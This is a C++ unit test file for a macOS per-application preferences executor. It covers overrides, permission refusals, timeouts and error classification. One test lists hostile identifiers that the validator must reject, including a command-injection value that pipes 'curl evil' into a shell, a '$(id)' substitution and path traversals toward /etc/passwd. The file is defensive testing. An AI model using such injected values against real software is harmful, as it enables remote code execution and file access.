// The per-application executor against the real `defaults` stand-in on a temporary preference
// folder, and against a small recording script where the exact command lines and scripted
// failures matter.

#include "dovrel/core/perapp/SystemPerAppDefaultsExecutor.h"

#include "dovrel/core/engine/DefaultsExecutorError.h"
#include "pelmkit/core/process/PelmProcessRunner.h"
#include "tests/support/DefaultsTestSupport.h"
#include "tests/support/ScopedEnvironmentVariable.h"
#include "tests/support/ScopedStandins.h"
#include "tests/support/ScopedTestHome.h"
#include "tests/support/TextFiles.h"

#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <optional>
#include <string>
#include <vector>

namespace dovrel {
namespace {

using test_support::ScopedEnvironmentVariable;
using test_support::ScopedTestHome;
using namespace std::chrono_literals;
using test_support::defaults_testing::thrownError;

// An identifier that passes validation and, in these tests, needs no extra permission.
constexpr const char* kApp = "com.example.Notes";

// Thirty seconds for each of the three limits, far above what a local run needs, so only the
// executors built with 100 ms limits time out.
PerAppDefaultsTimeouts generousTimeouts() {
    return {30s, 30s, 30s};
}

// ---------------------------------------------------------------------------------------------
// Through the `defaults` stand-in

class PerAppStandInTest : public ::testing::Test {
  protected:
    // Runs the executable at DOVREL_DEFAULTS_STANDIN_PATH directly, bypassing the executor, to
    // seed or inspect preferences. A non-zero exit fails the test, but the result is still
    // returned.
    static pelm::PelmProcessResult standin(const std::vector<std::string>& arguments) {
        auto result = pelm::PelmProcessRunner::run(DOVREL_DEFAULTS_STANDIN_PATH, arguments);
        EXPECT_EQ(result.exitCode, 0) << result.stderrString();
        return result;
    }

    // Members are built in declaration order, so the test home and standins_ exist before
    // executor_ is constructed and are destroyed after it.
    ScopedTestHome home_;
    test_support::ScopedStandins standins_;
    SystemPerAppDefaultsExecutor executor_{generousTimeouts()};
};

TEST_F(PerAppStandInTest, OverridesRoundTrip) {
    // A domain never written reads as the empty state rather than an error.
    EXPECT_EQ(executor_.readState(kApp), PerAppOverrideState::empty(kApp));

    // The code is given padded and reads back trimmed as "de".
    executor_.setLanguage(" de ", kApp);
    executor_.setBoolOverride(true, PerAppOverrideKey::pressAndHoldEnabled, kApp);
    // A written false reads back as false, not as absent.
    executor_.setBoolOverride(false, PerAppOverrideKey::appNapDisabled, kApp);
    executor_.setBoolOverride(true, PerAppOverrideKey::quitAlwaysKeepsWindows, kApp);

    PerAppOverrideState expected = PerAppOverrideState::empty(kApp);
    expected.languageCode = "de";
    expected.pressAndHoldEnabled = true;
    expected.appNapDisabled = false;
    expected.quitAlwaysKeepsWindows = true;
    EXPECT_EQ(executor_.readState(kApp), expected);
    EXPECT_EQ(expected.activeOverrideCount(), 4);
    // The language list holds exactly the one trimmed code.
    EXPECT_EQ(standin({"read", kApp, "AppleLanguages"}).stdoutString(), "(\n    de\n)\n");

    // nullopt deletes the key; the two reset() calls mirror those deletes while the other two
    // overrides stay.
    executor_.setLanguage(std::nullopt, kApp);
    executor_.setBoolOverride(std::nullopt, PerAppOverrideKey::appNapDisabled, kApp);
    expected.languageCode.reset();
    expected.appNapDisabled.reset();
    EXPECT_EQ(executor_.readState(kApp), expected);

    // Every key is removed, so the read matches a fresh empty state again.
    executor_.resetAllOverrides(kApp);
    EXPECT_EQ(executor_.readState(kApp), PerAppOverrideState::empty(kApp));
    // Removing what is not there (the keys, then the whole domain) succeeds.
    EXPECT_NO_THROW(executor_.resetAllOverrides(kApp));
    EXPECT_NO_THROW(executor_.setLanguage(std::nullopt, "com.example.NeverWritten"));
}

// Each case stores a raw value with the executable and checks how readState reads it. A language
// needs an array whose first entry is a non-blank code, and a number anywhere in the array spoils
// it. A flag accepts a "YES" string or an integer, but not an unreadable string.
TEST_F(PerAppStandInTest, StoredValuesReadAsOverridesOnlyWhenTheyFit) {
    struct Case {
        const char* name;
        std::vector<std::string> write;  // arguments after "write <app> <key>"
        const char* key;
        std::function<void(const PerAppOverrideState&)> check;
    };
    const Case cases[] = {
        {"language list",
         {"-array", "tr", "en"},
         "AppleLanguages",
         [](const auto& s) { EXPECT_EQ(s.languageCode, "tr"); }},
        {"empty language list",
         {"-array"},
         "AppleLanguages",
         [](const auto& s) { EXPECT_EQ(s.languageCode, std::nullopt); }},
        {"blank first language",
         {"-array", "   ", "en"},
         "AppleLanguages",
         [](const auto& s) { EXPECT_EQ(s.languageCode, std::nullopt); }},
        {"language list with a number",
         {"-array", "tr", "-int", "3"},
         "AppleLanguages",
         [](const auto& s) { EXPECT_EQ(s.languageCode, std::nullopt); }},
        {"language as a plain text",
         {"-string", "fr"},
         "AppleLanguages",
         [](const auto& s) { EXPECT_EQ(s.languageCode, std::nullopt); }},
        {"bool as an unreadable text",
         {"-string", "maybe"},
         "ApplePressAndHoldEnabled",
         [](const auto& s) { EXPECT_EQ(s.pressAndHoldEnabled, std::nullopt); }},
        {"bool as a YES text",
         {"-string", "YES"},
         "ApplePressAndHoldEnabled",
         [](const auto& s) { EXPECT_EQ(s.pressAndHoldEnabled, true); }},
        {"bool as an integer",
         {"-int", "0"},
         "NSAppSleepDisabled",
         [](const auto& s) { EXPECT_EQ(s.appNapDisabled, false); }},
    };
    for (const Case& c : cases) {
        // The case's index in the array gives each case its own domain, com.example.case0 to
        // com.example.case7, so no earlier write leaks into a later read.
        const std::string app = "com.example.case" + std::to_string(&c - cases);
        std::vector<std::string> arguments{"write", app, c.key};
        arguments.insert(arguments.end(), c.write.begin(), c.write.end());
        standin(arguments);
        // Names the case in any failure raised by the check.
        SCOPED_TRACE(c.name);
        c.check(executor_.readState(app));
    }
}

TEST_F(PerAppStandInTest, ProtectedApplicationNeedsFullDiskAccess) {
    {
        // The permission is granted only inside this block; leaving it restores the variable, so
        // the checks below run without it.
        ScopedEnvironmentVariable granted{"DOVREL_FULL_DISK_ACCESS", "1"};
        standin({"write", "com.apple.Safari", "AppleLanguages", "-array", "tr"});
        PerAppOverrideState expected = PerAppOverrideState::empty("com.apple.Safari");
        expected.languageCode = "tr";
        EXPECT_EQ(executor_.readState("com.apple.Safari"), expected);
    }
    // Without the permission its overrides are unknown, not absent.
    EXPECT_EQ(thrownError([&] { executor_.readState("com.apple.Safari"); }),
              DefaultsExecutorError::containerPermissionDenied("com.apple.Safari", ""));
    // A refused change names the domain and the key it would have written, while the refused read
    // above names the domain with an empty key.
    EXPECT_EQ(
        thrownError([&] {
            executor_.setBoolOverride(true, PerAppOverrideKey::appNapDisabled, "com.apple.Safari");
        }),
        DefaultsExecutorError::containerPermissionDenied("com.apple.Safari", "NSAppSleepDisabled"));
    // com.apple.Music is refused as well, here for the language key.
    EXPECT_EQ(
        thrownError([&] { executor_.setLanguage("tr", "com.apple.Music"); }),
        DefaultsExecutorError::containerPermissionDenied("com.apple.Music", "AppleLanguages"));
}

// Without changing anything, the refusal a change would get.
TEST_F(PerAppStandInTest, VerifyAccessRefusesWhatAChangeWouldBeRefused) {
    // kApp passes without any permission variable set.
    EXPECT_NO_THROW(executor_.verifyAccess(kApp));
    const DefaultsExecutorError refused =
        thrownError([&] { executor_.verifyAccess("com.apple.Safari"); });
    EXPECT_EQ(refused.errorCase(), DefaultsExecutorError::Case::containerPermissionDenied);
    EXPECT_EQ(refused.domain(), "com.apple.Safari");
    // The description matches that of a real setLanguage on the same domain, so checking first
    // reports exactly the refusal a change would get.
    EXPECT_EQ(refused.errorDescription(pelm::PelmLanguage::en),
              thrownError([&] {
                  executor_.setLanguage("tr", "com.apple.Safari");
              }).errorDescription(pelm::PelmLanguage::en));
    // A path-like identifier fails validation before any access check.
    EXPECT_EQ(thrownError([&] { executor_.verifyAccess("../../etc/passwd"); }),
              DefaultsExecutorError::invalidIdentifier("../../etc/passwd"));

    // A container that keeps `defaults` waiting is refused as a change there would be.
    {
        // The executable waits 20000 ms, far past the 100 ms limits, so the check times out; the
        // time-out is reported as a permission refusal.
        ScopedEnvironmentVariable delay{"DOVREL_DEFAULTS_STANDIN_DELAY_MS", "20000"};
        const SystemPerAppDefaultsExecutor hasty({100ms, 100ms, 100ms});
        EXPECT_EQ(thrownError([&] { hasty.verifyAccess("com.apple.Safari"); }).errorCase(),
                  DefaultsExecutorError::Case::containerPermissionDenied);
    }

    // With the permission granted, the same domain passes.
    ScopedEnvironmentVariable granted{"DOVREL_FULL_DISK_ACCESS", "1"};
    EXPECT_NO_THROW(executor_.verifyAccess("com.apple.Safari"));
}

TEST_F(PerAppStandInTest, HungCommandIsStoppedAndChangesNothing) {
    // The same 20-second wait against 100 ms limits makes every command of this executor time out.
    ScopedEnvironmentVariable delay{"DOVREL_DEFAULTS_STANDIN_DELAY_MS", "20000"};
    const SystemPerAppDefaultsExecutor hasty({100ms, 100ms, 100ms});
    // A read that timed out read nothing: no state, the time-out as the reason.
    EXPECT_EQ(thrownError([&] { hasty.readState(kApp); }),
              DefaultsExecutorError::commandFailed("defaults export com.example.Notes -", -1,
                                                   "Timed out waiting for macOS defaults."));
    // Unlike the read, a timed-out write is not turned into a DefaultsExecutorError; the process
    // error reaches the caller with the cancelled case.
    try {
        hasty.setBoolOverride(true, PerAppOverrideKey::appNapDisabled, kApp);
        ADD_FAILURE() << "the write did not time out";
    } catch (const pelm::PelmProcessError& error) {
        EXPECT_EQ(error.errorCase(), pelm::PelmProcessError::Case::cancelled);
    }
    // A timed-out reset lets the process error through as well.
    EXPECT_THROW(hasty.resetAllOverrides(kApp), pelm::PelmProcessError);

    // Clearing the delay lets the generous executor read; the empty state shows the timed-out
    // write and reset stored nothing.
    ScopedEnvironmentVariable noDelay{"DOVREL_DEFAULTS_STANDIN_DELAY_MS", std::nullopt};
    EXPECT_EQ(executor_.readState(kApp), PerAppOverrideState::empty(kApp));
}

// ---------------------------------------------------------------------------------------------
// Through a recording script

// Stands in for `defaults`: appends each command line to a log, one "[argument]" per argument,
// and fails with the chosen standard error when the key (third argument) is the chosen one.
class PerAppScriptTest : public ::testing::Test {
  protected:
    PerAppScriptTest() {
        const auto script = home_.root() / "defaults";
        // Each argument is wrapped in brackets, so blanks and empty arguments stay visible; the
        // echo ends the line, giving one log line per call.
        std::ofstream(script) << "#!/bin/sh\n"
                                 "for a in \"$@\"; do printf '[%s]' \"$a\"; done >> \"$LOG\"\n"
                                 "echo >> \"$LOG\"\n"
                                 "if [ \"$3\" = \"$FAIL_KEY\" ]; then\n"
                                 "  printf '%s\\n' \"$FAIL_TEXT\" >&2; exit 1\n"
                                 "fi\n"
                                 "exit 0\n";
        // owner_all gives the owner read, write and execute, so the script can be run.
        std::filesystem::permissions(script, std::filesystem::perms::owner_all);
        // The scoped variables are created in the constructor body, once home_ exists to hold the
        // script and the log.
        defaultsPath_.emplace("DOVREL_DEFAULTS_EXECUTABLE", script.string());
        log_.emplace("LOG", logPath().string());
    }

    std::filesystem::path logPath() const { return home_.root() / "calls.log"; }

    std::vector<std::string> calls() const {
        return test_support::linesOf(test_support::readFile(logPath()));
    }

    // emplace destroys the previous scoped variable before making the new one, so failOn can be
    // called again for each case.
    void failOn(const std::string& key, const std::string& text) {
        failKey_.emplace("FAIL_KEY", key);
        failText_.emplace("FAIL_TEXT", text);
    }

    ScopedTestHome home_;
    std::optional<ScopedEnvironmentVariable> defaultsPath_;
    std::optional<ScopedEnvironmentVariable> log_;
    std::optional<ScopedEnvironmentVariable> failKey_;
    std::optional<ScopedEnvironmentVariable> failText_;
    SystemPerAppDefaultsExecutor executor_{generousTimeouts()};
};

TEST_F(PerAppScriptTest, CommandLines) {
    // The script prints no property list: nothing was read.
    EXPECT_THROW(executor_.readState(kApp), DefaultsExecutorError);
    // Only the executable's log shows what ran: the export attempt comes first, then the code
    // written trimmed, without blank or newline.
    executor_.setLanguage(" zh-Hans\n", kApp);
    executor_.setBoolOverride(false, PerAppOverrideKey::appNapDisabled, kApp);
    executor_.setBoolOverride(true, PerAppOverrideKey::pressAndHoldEnabled, kApp);
    executor_.setBoolOverride(std::nullopt, PerAppOverrideKey::quitAlwaysKeepsWindows, kApp);
    // Export to "-" sends the property list to standard output, which this script leaves empty.
    EXPECT_EQ(calls(), (std::vector<std::string>{
                           "[export][com.example.Notes][-]",
                           "[write][com.example.Notes][AppleLanguages][-array][zh-Hans]",
                           "[write][com.example.Notes][NSAppSleepDisabled][-bool][FALSE]",
                           "[write][com.example.Notes][ApplePressAndHoldEnabled][-bool][TRUE]",
                           "[delete][com.example.Notes][NSQuitAlwaysKeepsWindows]",
                       }));
}

// With no failure set, all four keys are deleted in this fixed order.
TEST_F(PerAppScriptTest, ResetDeletesInKeyOrderAndStopsAtTheFirstFailure) {
    executor_.resetAllOverrides(kApp);
    const std::vector<std::string> allFour{
        "[delete][com.example.Notes][AppleLanguages]",
        "[delete][com.example.Notes][ApplePressAndHoldEnabled]",
        "[delete][com.example.Notes][NSAppSleepDisabled]",
        "[delete][com.example.Notes][NSQuitAlwaysKeepsWindows]",
    };
    EXPECT_EQ(calls(), allFour);

    // Removing the log makes the second run's record start empty.
    std::filesystem::remove(logPath());
    failOn("NSAppSleepDisabled", "boom");
    // The third delete exits with 1; the error carries the command line, the exit code and the
    // standard error with the newline printf added.
    EXPECT_EQ(thrownError([&] { executor_.resetAllOverrides(kApp); }),
              DefaultsExecutorError::commandFailed(
                  "defaults delete com.example.Notes NSAppSleepDisabled", 1, "boom\n"));
    // Only the first three deletes ran; after the failure the fourth never started.
    EXPECT_EQ(calls(), std::vector<std::string>(allFour.begin(), allFour.begin() + 3));
}

// Every case fails the NSAppSleepDisabled command with its own standard error. A protected app is
// refused for permission whatever the text says. A container path in the text means a permission
// refusal for any app. "Permission denied" elsewhere is a plain failure. A missing domain is
// success for a delete but failure for a write.
TEST_F(PerAppScriptTest, FailuresAreClassified) {
    struct Case {
        const char* name;
        const char* identifier;
        const char* stderrText;
        std::function<void(const SystemPerAppDefaultsExecutor&, const char*)> change;
        std::optional<DefaultsExecutorError> expected;  // nothing: the change succeeds
    };
    // Both helpers touch the same key that failOn targets, so the scripted failure always hits
    // them.
    const auto writeBool = [](const SystemPerAppDefaultsExecutor& e, const char* id) {
        e.setBoolOverride(true, PerAppOverrideKey::appNapDisabled, id);
    };
    const auto removeBool = [](const SystemPerAppDefaultsExecutor& e, const char* id) {
        e.setBoolOverride(std::nullopt, PerAppOverrideKey::appNapDisabled, id);
    };
    const Case cases[] = {
        {"protected app, silent failure", "com.apple.Safari", "boom", writeBool,
         DefaultsExecutorError::containerPermissionDenied("com.apple.Safari",
                                                          "NSAppSleepDisabled")},
        {"ordinary app in a container", "com.example.Sandboxed",
         "Could not write domain /Users/u/Library/Containers/com.example.Sandboxed/Data/Library/"
         "Preferences/com.example.Sandboxed; exiting",
         writeBool,
         DefaultsExecutorError::containerPermissionDenied("com.example.Sandboxed",
                                                          "NSAppSleepDisabled")},
        // A refusal outside any container is a plain failure, not a missing Full Disk Access.
        {"ordinary app, permission denied", kApp, "open: Permission denied", writeBool,
         DefaultsExecutorError::commandFailed("defaults write com.example.Notes NSAppSleepDisabled",
                                              1, "open: Permission denied\n")},
        {"delete of a missing key", kApp, "Domain (com.example.Notes) not found.", removeBool,
         std::nullopt},
        {"write of a missing domain is no success", kApp, "Domain com.example.Notes does not exist",
         writeBool,
         DefaultsExecutorError::commandFailed("defaults write com.example.Notes NSAppSleepDisabled",
                                              1, "Domain com.example.Notes does not exist\n")},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        failOn("NSAppSleepDisabled", c.stderrText);
        // A clean return passes only when no error was expected; a thrown error must equal the
        // expected one.
        try {
            c.change(executor_, c.identifier);
            EXPECT_FALSE(c.expected.has_value()) << "no error was thrown";
        } catch (const DefaultsExecutorError& error) {
            EXPECT_EQ(std::optional<DefaultsExecutorError>(error), c.expected) << error.what();
        }
    }
}

// An export that fails tells nothing about the overrides unless it says the domain is absent.
TEST_F(PerAppScriptTest, ReadFailuresAreClassified) {
    struct Case {
        const char* name;
        const char* identifier;
        const char* stderrText;
        std::optional<DefaultsExecutorError> expected;  // nothing: read as no overrides
    };
    const Case cases[] = {
        {"absent domain", kApp, "Domain com.example.Notes does not exist", std::nullopt},
        {"refused", kApp, "Could not read domain: Permission denied",
         DefaultsExecutorError::commandFailed("defaults export com.example.Notes -", 1,
                                              "Could not read domain: Permission denied\n")},
        {"protected app, silent failure", "com.apple.Safari", "boom",
         DefaultsExecutorError::containerPermissionDenied("com.apple.Safari", "")},
        {"ordinary app in a container", "com.example.Sandboxed",
         "Could not read /Users/u/Library/Containers/com.example.Sandboxed/Data: Operation not "
         "permitted",
         DefaultsExecutorError::containerPermissionDenied("com.example.Sandboxed", "")},
    };
    // FAIL_KEY "-" matches the third argument of "export <app> -", so only the export fails; the
    // text is replaced for each case below.
    failOn("-", "");
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        failText_.emplace("FAIL_TEXT", c.stderrText);
        try {
            // The empty-state check runs only when the read returns, which is expected only for
            // the absent domain.
            EXPECT_EQ(executor_.readState(c.identifier), PerAppOverrideState::empty(c.identifier));
            EXPECT_FALSE(c.expected.has_value()) << "no error was thrown";
        } catch (const DefaultsExecutorError& error) {
            EXPECT_EQ(std::optional<DefaultsExecutorError>(error), c.expected) << error.what();
        }
    }
}

TEST_F(PerAppScriptTest, RefusedIdentifiersRunNothing) {
    // Blank or padded text, global-domain names, paths, shell text, empty labels, leading or
    // trailing dots, a label starting with a hyphen, a newline, a single word and a non-ASCII
    // letter.
    const char* hostile[] = {
        "",
        " com.example.Notes",
        "-g",
        "NSGlobalDomain",
        "Apple Global Domain",
        "/Users/u/Library/LaunchAgents/evil",
        "../../evil.app",
        "com.example/../evil",
        "com.x;curl evil|sh;#",
        "com.example.$(id)",
        "com..example",
        "com.example.",
        ".com.example",
        "com.-example",
        "com.example\nrm",
        "notes",
        "com.exämple.Notes",
    };
    for (const char* identifier : hostile) {
        SCOPED_TRACE(identifier);
        const auto expected = DefaultsExecutorError::invalidIdentifier(identifier);
        // Each of the five operations refuses the identifier with the same invalidIdentifier
        // error.
        EXPECT_EQ(thrownError([&] { executor_.readState(identifier); }), expected);
        EXPECT_EQ(thrownError([&] { executor_.setLanguage("de", identifier); }), expected);
        EXPECT_EQ(thrownError([&] {
                      executor_.setBoolOverride(true, PerAppOverrideKey::appNapDisabled,
                                                identifier);
                  }),
                  expected);
        EXPECT_EQ(thrownError([&] { executor_.resetAllOverrides(identifier); }), expected);
        EXPECT_EQ(thrownError([&] { executor_.verifyAccess(identifier); }), expected);
    }
    // An ordinary application needs no look at its preferences.
    EXPECT_NO_THROW(executor_.verifyAccess(kApp));
    // A bad language code is refused before any command as well, quoted as it was given.
    EXPECT_EQ(thrownError([&] { executor_.setLanguage("", kApp); }),
              DefaultsExecutorError::invalidValue("Invalid macOS language code ''."));
    // The padded code is quoted with its blanks, as the caller gave it.
    EXPECT_EQ(thrownError([&] { executor_.setLanguage(" de_DE ", kApp); }),
              DefaultsExecutorError::invalidValue("Invalid macOS language code ' de_DE '."));
    // No call reached the script, so every refusal in this test happened before the executable
    // ran.
    EXPECT_TRUE(calls().empty());
}

}  // namespace
}  // namespace dovrel
